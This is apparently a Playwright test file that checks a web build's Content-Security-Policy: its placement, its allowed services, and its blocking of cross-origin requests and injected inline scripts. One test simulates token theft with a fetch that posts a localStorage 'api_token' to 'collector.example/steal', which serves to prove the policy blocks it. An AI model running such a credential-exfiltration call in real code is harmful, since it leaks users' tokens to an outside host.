import { expect } from '@playwright/test';

import { startApp, test, urls } from './support';

/**
 * The web build's Content-Security-Policy: written first in the page, it lets the app reach
 * its own services and refuses what a script smuggled into the page would do.
 */

test.describe('the web security policy', () => {
  test('stands first in the page as served, naming the services the build was made for', async ({
    request,
  }) => {
    // As served: once running, react-native-web puts its own style sheet before it.
    const html = await (await request.get('/')).text();
    const policy = /<head>\s*<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(
      html,
    )?.[1];
    expect(policy).toContain("default-src 'self'");
    for (const service of [urls.main, urls.catalogue, urls.courseSite]) {
      expect(policy).toContain(service);
    }
  });

  test('refuses a fetch to another address and an injected inline script', async ({
    page,
    policyViolations,
  }) => {
    await startApp(page);
    const elsewhere = 'https://collector.example/steal';
    const fetched = await page.evaluate(async (address) => {
      try {
        await fetch(address, { method: 'POST', body: localStorage.getItem('api_token') });
        return 'sent';
      } catch {
        return 'refused';
      }
    }, elsewhere);
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__injectedRan = true;';
      document.head.append(script);
    });
    const ran = await page.evaluate(() => 'injectedRan' in window || '__injectedRan' in window);

    expect(fetched).toBe('refused');
    expect(ran).toBe(false);
    await expect
      .poll(() => policyViolations.map(({ directive, blocked }) => ({ directive, blocked })))
      .toEqual([
        { directive: 'connect-src', blocked: elsewhere },
        { directive: 'script-src-elem', blocked: 'inline' },
      ]);
    // Checked: the journey's own watch would fail on them otherwise.
    policyViolations.splice(0);
  });

  test("lets the app call its services and load its own pages' pieces", async ({ page }) => {
    await startApp(page, { expectScreen: 'NewLogin' });
    const reached = await page.evaluate(
      async (base) => (await fetch(`${base}/api/v1/getLastVersion`, { method: 'POST' })).ok,
      urls.main,
    );
    expect(reached).toBe(true);
  });
});
